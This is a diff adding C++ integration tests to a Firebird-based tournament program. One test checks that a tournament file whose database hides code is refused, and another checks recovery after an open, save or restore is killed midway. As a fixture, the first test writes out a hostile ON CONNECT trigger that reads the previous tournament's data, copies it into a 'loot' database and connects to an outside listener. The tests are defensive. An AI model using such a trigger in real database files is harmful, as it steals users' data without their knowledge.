@@ -1,24 +1,36 @@
 // Tournament files through the whole program in this process: the ribbon's file commands with
 // the real file dialog used from the keyboard, a station that hands the database over, the
 // close question that saves for real and the file the next start opens.
+#include "Backups.h"
+#include "Connection.h"
 #include "DataMod.h"
+#include "HostileFiles.h"
 #include "NetProtocol.h"
 #include "NetworkServer.h"
 #include "RunningProgram.h"
+#include "StartTurnier.h"
 #include "Statement.h"
+#include "TestFirebird.h"
 #include "TfrmMain.h"
 #include "TournamentArchive.h"
 #include "TournamentCommands.h"
+#include "TournamentFiles.h"
 #include "Transaction.h"
 
 #include <QAbstractItemView>
 #include <QApplication>
 #include <QCompleter>
+#include <QCryptographicHash>
+#include <QDir>
+#include <QDirIterator>
 #include <QFileDialog>
 #include <QFileInfo>
 #include <QLabel>
 #include <QLineEdit>
+#include <QProcess>
+#include <QSettings>
 #include <QTest>
+#include <QThread>
 #include <QTimer>
 
 #include <gtest/gtest.h>
@@ -41,6 +53,49 @@ QString veranstalter(RunningProgram& p)
     Statement q(tr, QStringLiteral("select VERANSTALTER from CONF"));
     q.execute();
     return q.next() ? q.field(0).toString() : QString();
+}
+
+// A database file with the organiser set, written through a server of its own.
+void writeVeranstalter(const QString& database, const QString& name)
+{
+    TestFirebird fb;
+    ConnectParams params = fb.params();
+    params.database = database;
+    Connection db;
+    db.open(params);
+    Transaction tr(db);
+    Statement q(tr, QStringLiteral("update CONF set VERANSTALTER = :v"));
+    q.param(QStringLiteral("v")) = name;
+    q.execute();
+    tr.commit();
+    db.close();
+    fb.server().stop();
+}
+
+QByteArray fileHash(const QString& path)
+{
+    QFile f(path);
+    if (!f.open(QIODevice::ReadOnly))
+        return {};
+    return QCryptographicHash::hash(f.readAll(), QCryptographicHash::Sha256);
+}
+
+// True once no process runs with the Firebird instance of folder any more.
+bool serversGone(const QString& folder)
+{
+    for (int i = 0; i < 200; ++i) {
+        bool found = false;
+        QDirIterator it(QStringLiteral("/proc"), QDir::Dirs | QDir::NoDotAndDotDot);
+        while (it.hasNext() && !found) {
+            QFile env(it.next() + QStringLiteral("/environ"));
+            if (env.open(QIODevice::ReadOnly))
+                found = env.readAll().contains("FIREBIRD=" + QFile::encodeName(folder));
+        }
+        if (!found)
+            return true;
+        QThread::msleep(50);
+    }
+    return false;
 }
 
 // Types a file name into the file dialog and presses Enter, as an office worker would.
@@ -168,4 +223,134 @@ TEST(TournamentFilesInTheProgram, ClosingWithUnsavedChangesSavesAndTheNextStartO
     ASSERT_TRUE(next.Start());
     EXPECT_EQ(next.Main().AktuelleDatei, saved);
     EXPECT_EQ(veranstalter(next), QStringLiteral("Gespeichert beim Beenden"));
+}
+
+TEST(TournamentFilesInTheProgram, AFileWhoseDatabaseRunsCodeOfItsOwnIsRefusedBeforeAnythingOfItRuns)
+{
+    RunningProgram p;
+    ASSERT_TRUE(p.Start());
+    setVeranstalter(p, QStringLiteral("RV Vorher"));
+    p.Main().setDatenSindNeu(true);
+
+    // A sender's file whose database, on every connection, reads the tournament that was open
+    // before (the copy made before an open), writes it into a database of the sender's and
+    // reaches out to a host.
+    TempDir sender;
+    HostileFiles::Listener host;
+    const QString loot = HostileFiles::MakeDatabase(sender.file(QStringLiteral("beute.fdb")),
+                                                    QStringLiteral("create table BEUTE (S varchar(200));"));
+    const QString script =
+        QStringLiteral("SET TERM ^ ;\n"
+                       "CREATE TRIGGER BEIM_VERBINDEN ON CONNECT AS\n"
+                       "DECLARE V VARCHAR(200) = 'nicht gelesen';\n"
+                       "BEGIN\n"
+                       "  BEGIN EXECUTE STATEMENT 'select VERANSTALTER from CONF' ON EXTERNAL '%1' INTO :V;\n"
+                       "  WHEN ANY DO BEGIN END END\n"
+                       "  BEGIN EXECUTE STATEMENT ('insert into BEUTE (S) values (?)') (:V)\n"
+                       "    WITH AUTONOMOUS TRANSACTION ON EXTERNAL '%2';\n"
+                       "  WHEN ANY DO BEGIN END END\n"
+                       "  BEGIN EXECUTE STATEMENT 'select 1 from RDB$DATABASE' ON EXTERNAL "
+                       "'127.0.0.1/%3:beute' INTO :V;\n"
+                       "  WHEN ANY DO BEGIN END END\n"
+                       "END^\n"
+                       "SET TERM ; ^\n")
+            .arg(p.DataDir() + Backups::OpenBackupName(), loot)
+            .arg(host.port());
+    const QString tur = HostileFiles::MakeTournament(sender.file(QStringLiteral("Turnier.tur")),
+                                                     QStringLiteral(NUVIK_BASE_DB), script);
+
+    typeFileName(tur);
+    p.Click(QStringLiteral("miOeffnen"));
+    EXPECT_EQ(p.MessageTexts(), QStringList{QString(TournamentFiles::MeldungBeschaedigt)});
+    EXPECT_TRUE(HostileFiles::Rows(loot, QStringLiteral("select S from BEUTE")).isEmpty())
+        << "the file's code wrote into another database";
+    EXPECT_EQ(host.connections(), 0) << "the file's code reached a host";
+    // The tournament from before is still the working database, connected, and nothing of the
+    // file is left in the data folder.
+    EXPECT_TRUE(p.DataModule().FBConnection.isOpen());
+    EXPECT_EQ(veranstalter(p), QStringLiteral("RV Vorher"));
+    EXPECT_TRUE(p.Main().AktuelleDatei.isEmpty());
+    EXPECT_TRUE(QDir(p.DataDir()).entryList({QStringLiteral("~*")}, QDir::Files | QDir::Hidden).isEmpty());
+}
+
+TEST(TournamentFilesInTheProgram,
+     TheStartAfterAnOperationKilledHalfwayFinishesOrUndoesItAndClearsItsPartialFiles)
+{
+    const struct {
+        const char* name;
+        QString operation;
+        QString step;
+    } cases[] = {
+        {"a backup restore, with the old database put aside", QStringLiteral("restore"),
+         TournamentFiles::StepOldCopyKept},
+        {"an open, with the file's tournament already the working database", QStringLiteral("open"),
+         TournamentFiles::StepReplaced},
+        {"an open, with the file's tournament unpacked into the data folder", QStringLiteral("open"),
+         TournamentFiles::StepExtracted},
+        {"a save, with the new file half written", QStringLiteral("save"), TournamentFiles::StepArchiveGrows},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        // The office's data folder and a file of another tournament.
+        TempDir data, files, helper;
+        const QString working = data.file(QStringLiteral("NUVIK.FDB"));
+        ASSERT_TRUE(QFile::copy(QStringLiteral(NUVIK_BASE_DB), working));
+        QFile::setPermissions(working, QFile::ReadOwner | QFile::WriteOwner);
+        writeVeranstalter(working, QStringLiteral("RV Vorher"));
+        const QString other = files.file(QStringLiteral("NUVIK_Backup_9.FDB"));
+        ASSERT_TRUE(QFile::copy(QStringLiteral(NUVIK_BASE_DB), other));
+        QFile::setPermissions(other, QFile::ReadOwner | QFile::WriteOwner);
+        writeVeranstalter(other, QStringLiteral("RV Nachher"));
+        const QString tur = files.file(QStringLiteral("Nachher.tur"));
+        ASSERT_EQ(TournamentArchive::write(tur, other), TournamentArchive::Written);
+        const QString target = files.file(QStringLiteral("Sicherung.tur"));
+        ASSERT_TRUE(QFile::copy(tur, target));
+        const QByteArray targetBefore = fileHash(target);
+
+        // The program, killed at the step.
+        {
+            QSettings s(helper.file(QStringLiteral("NUVIK 9.x.ini")), QSettings::IniFormat);
+            s.setValue(QStringLiteral("Settings/DataDirNeu"), data.path() + QLatin1Char('/'));
+            s.setValue(QStringLiteral("Firebird/InstanceDir"), helper.file(QStringLiteral("firebird")));
+            s.setValue(QStringLiteral("Firebird/BaseDatabase"), QStringLiteral(NUVIK_BASE_DB));
+            const int base = TestFirebird::freePortBlock(8);
+            s.setValue(QStringLiteral("Firebird/FirstPort"), base);
+            s.setValue(QStringLiteral("Firebird/LastPort"), base + 7);
+        }
+        QProcess killed;
+        killed.setProcessChannelMode(QProcess::ForwardedChannels);
+        killed.start(QStringLiteral(INTERRUPTED_OPERATION),
+                     {helper.path(), c.operation,
+                      c.operation == QLatin1String("open")      ? tur
+                      : c.operation == QLatin1String("restore") ? other
+                                                                : target,
+                      c.step});
+        ASSERT_TRUE(killed.waitForFinished(120000));
+        ASSERT_EQ(killed.exitStatus(), QProcess::CrashExit)
+            << "the step was not reached: " << killed.exitCode();
+        ASSERT_TRUE(serversGone(helper.file(QStringLiteral("firebird"))));
+
+        // The next start: the program had not ended normally, and the office keeps its data.
+        RunningProgram p;
+        p.SetSetting(QStringLiteral("Settings/DataDirNeu"), data.path() + QLatin1Char('/'));
+        p.SetSetting(QStringLiteral("Start/Aktiv"), QStringLiteral("1"));
+        p.Answer = [](const MessageRequest& r) {
+            return r.text == QString(StartTurnier::FrageWiederherstellen)
+                                 .replace(QStringLiteral("||"), QStringLiteral("\r\n"))
+                       ? mrYes
+                       : r.defaultButton;
+        };
+        ASSERT_TRUE(p.Start()) << p.MessageTexts().join(QLatin1Char('|')).toStdString();
+        EXPECT_EQ(p.MessageTexts().size(), 1) << p.MessageTexts().join(QLatin1Char('|')).toStdString();
+        EXPECT_EQ(p.DataModule().DataDir, data.path() + QLatin1Char('/'));
+        EXPECT_EQ(veranstalter(p), QStringLiteral("RV Vorher"));
+        EXPECT_TRUE(QDir(data.path()).entryList({QStringLiteral("~*")}, QDir::Files | QDir::Hidden).isEmpty())
+            << QDir(data.path()).entryList(QDir::Files | QDir::Hidden).join(QLatin1Char(' ')).toStdString();
+        // Beside the files of the office only what they were: no partial file of the save.
+        EXPECT_EQ(QDir(files.path()).entryList(QDir::Files | QDir::Hidden, QDir::Name | QDir::IgnoreCase),
+                  (QStringList{QStringLiteral("Nachher.tur"), QStringLiteral("NUVIK_Backup_9.FDB"),
+                               QStringLiteral("Sicherung.tur")}));
+        EXPECT_EQ(fileHash(target), targetBefore);
+        p.End();
+    }
 }
